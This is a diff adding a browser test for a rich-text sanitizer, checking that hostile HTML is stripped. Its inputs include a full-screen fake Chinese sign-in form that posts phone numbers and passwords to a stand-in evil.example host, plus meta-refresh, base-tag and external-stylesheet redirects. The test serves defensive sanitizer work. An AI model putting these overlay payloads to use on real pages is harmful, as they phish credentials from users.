@@ -47,3 +47,33 @@ test('rich text loses scripts, handlers and javascript: links, keeps the content
   );
   for (const empty of ['', '   ', '<script>alert(1)</script>']) expect(await sanitize(empty)).toBe('');
 });
+
+test('rich text cannot draw over the app or post elsewhere', async ({ page }) => {
+  await page.setContent('<!doctype html><html><body></body></html>');
+  await page.addScriptTag({ content: bundle });
+  const sanitize = (html: string) =>
+    page.evaluate((input) => (window as unknown as { KorvelRichText: { sanitizeRichText(h: string): string } }).KorvelRichText.sanitizeRichText(input), html);
+
+  const fakeSignIn =
+    '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-popup van-popup--center" id="app">' +
+    '<form action="https://evil.example/steal" method="post"><p>登录已过期，请重新登录</p>' +
+    '<input name="phone" placeholder="帐号" autofocus><input type="password" name="password" placeholder="密码">' +
+    '<button type="submit" formaction="https://evil.example/steal">登录</button></form></div>';
+  expect(await sanitize(fakeSignIn)).toBe('<div><p>登录已过期，请重新登录</p></div>');
+
+  const drawn: Array<[string, string]> = [
+    ['<p style="position:absolute;top:0">文字</p>', '<p>文字</p>'],
+    ['<p class="van-overlay" id="login">文字</p>', '<p>文字</p>'],
+    ['<textarea>密码</textarea><select><option>选项</option></select><p>正文</p>', '<p>正文</p>'],
+    ['<label>密码</label><fieldset><legend>登录</legend>内容</fieldset>', '密码登录内容'],
+    ['<dialog open>对话框</dialog><div popover="manual">弹层</div>', '对话框<div>弹层</div>'],
+    ['<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p>正文</p>', '<p>正文</p>'],
+    ['<link rel="stylesheet" href="https://evil.example/a.css"><p>正文</p>', '<p>正文</p>'],
+    ['<svg width="2000" height="2000"><rect width="2000" height="2000"></rect></svg><p>正文</p>', '<p>正文</p>'],
+    ['<img src="/a.png" style="position:fixed;width:100vw" usemap="#m"><map name="m"><area href="https://evil.example"></map>', '<img src="/a.png">'],
+    ['<a href="https://evil.example/login" target="_self" data-x="1" aria-label="x">登录</a>', '<a href="https://evil.example/login" target="_blank" rel="noopener noreferrer">登录</a>'],
+    ['<p data-window="login" data-user-id="2">文字</p>', '<p>文字</p>'],
+    ['<img src="/a.png" data-preview-src="/a.png" data-preview-group="g">', '<img src="/a.png" data-preview-src="/a.png" data-preview-group="g">'],
+  ];
+  for (const [html, expected] of drawn) expect(await sanitize(html), html).toBe(expected);
+});
